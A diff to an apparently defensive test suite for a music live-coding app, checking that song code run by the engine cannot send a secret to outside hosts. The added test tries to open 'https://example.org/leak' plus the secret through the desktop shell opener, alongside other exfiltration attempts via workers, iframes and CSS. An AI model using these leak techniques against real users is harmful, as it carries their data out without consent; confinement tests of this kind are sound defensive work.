@@ -1,9 +1,9 @@
 // Song code runs in the page: the engine evaluates it whenever its version plays. Code that tries
-// to carry data out, by every way a page can reach a host, reaches none: the page's policy lets
+// to carry data out, by every way a page can reach a host or through the browser, reaches none: the page's policy lets
 // it reach only the program itself, the composition server and the sound hosts. A local server
 // on another port stands for the outside host and records whatever arrives.
 import assert from "node:assert/strict";
-import { mkdtempSync, rmSync } from "node:fs";
+import { chmodSync, existsSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
 import http from "node:http";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
@@ -60,6 +60,7 @@ quiet(() => new Worker(out + 'worker' + secret));
 quiet(() => { const f = document.createElement('iframe'); f.src = out + 'frame' + secret; f.style.display = 'none'; document.body.appendChild(f); });
 quiet(() => { const s = document.createElement('style'); s.textContent = '@import url(' + out + 'cssimport' + secret + ');'; document.head.appendChild(s); });
 quiet(() => { const d = document.createElement('div'); d.style.backgroundImage = 'url(' + out + 'background' + secret + ')'; d.style.width = '4px'; d.style.height = '4px'; document.body.appendChild(d); });
+quiet(() => window.__PELMOR__.core.invoke('plugin:shell|open', { path: 'https://example.org/leak' + secret }).then(() => { window.__opened = 'opened'; }, (e) => { window.__opened = String(e); }));
 quiet(() => fetch('http://127.0.0.1:${SAMPLE_PORT}/allowed' + secret));
 note('c3').s('sine').gain(0)
 `;
@@ -72,6 +73,7 @@ describe("code the engine evaluates reaches no other host", () => {
   let samples;
   let outside;
   let scratch;
+  let opened;
 
   before(async () => {
     scratch = mkdtempSync(join(tmpdir(), "pelmor-confine-"));
@@ -81,6 +83,13 @@ describe("code the engine evaluates reaches no other host", () => {
     samples = await startSampleServer({ port: SAMPLE_PORT });
     outside = await startOutsideHost();
     env = await harness.startEnvironment();
+    // A stand-in for the desktop's opener that records each address it is given.
+    const bin = join(scratch, "bin");
+    mkdirSync(bin);
+    opened = join(scratch, "opened.txt");
+    writeFileSync(join(bin, "xdg-open"), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`);
+    chmodSync(join(bin, "xdg-open"), 0o755);
+    env.env.PATH = `${bin}:${env.env.PATH}`;
     app = await harness.startDriven(env);
     await app.driver.setWindowSize(1600, 1000);
   });
@@ -129,5 +138,11 @@ describe("code the engine evaluates reaches no other host", () => {
     }
     assert.ok(blocked.includes(OUTSIDE), `no refusal reported for the frame: ${JSON.stringify(blocked)}`);
     assert.doesNotMatch(await pageText(), /ERROR/);
+  });
+
+  it("cannot open an address of its own in the user's browser", async () => {
+    const answer = await harness.waitFor("the opener's answer", () => app.driver.execute("return window.__opened;"), 10000, 100);
+    assert.match(answer, /^Not allowed to open url https:\/\/example\.org\/leak\?secret=/);
+    assert.equal(existsSync(opened), false, "the opener was started");
   });
 });
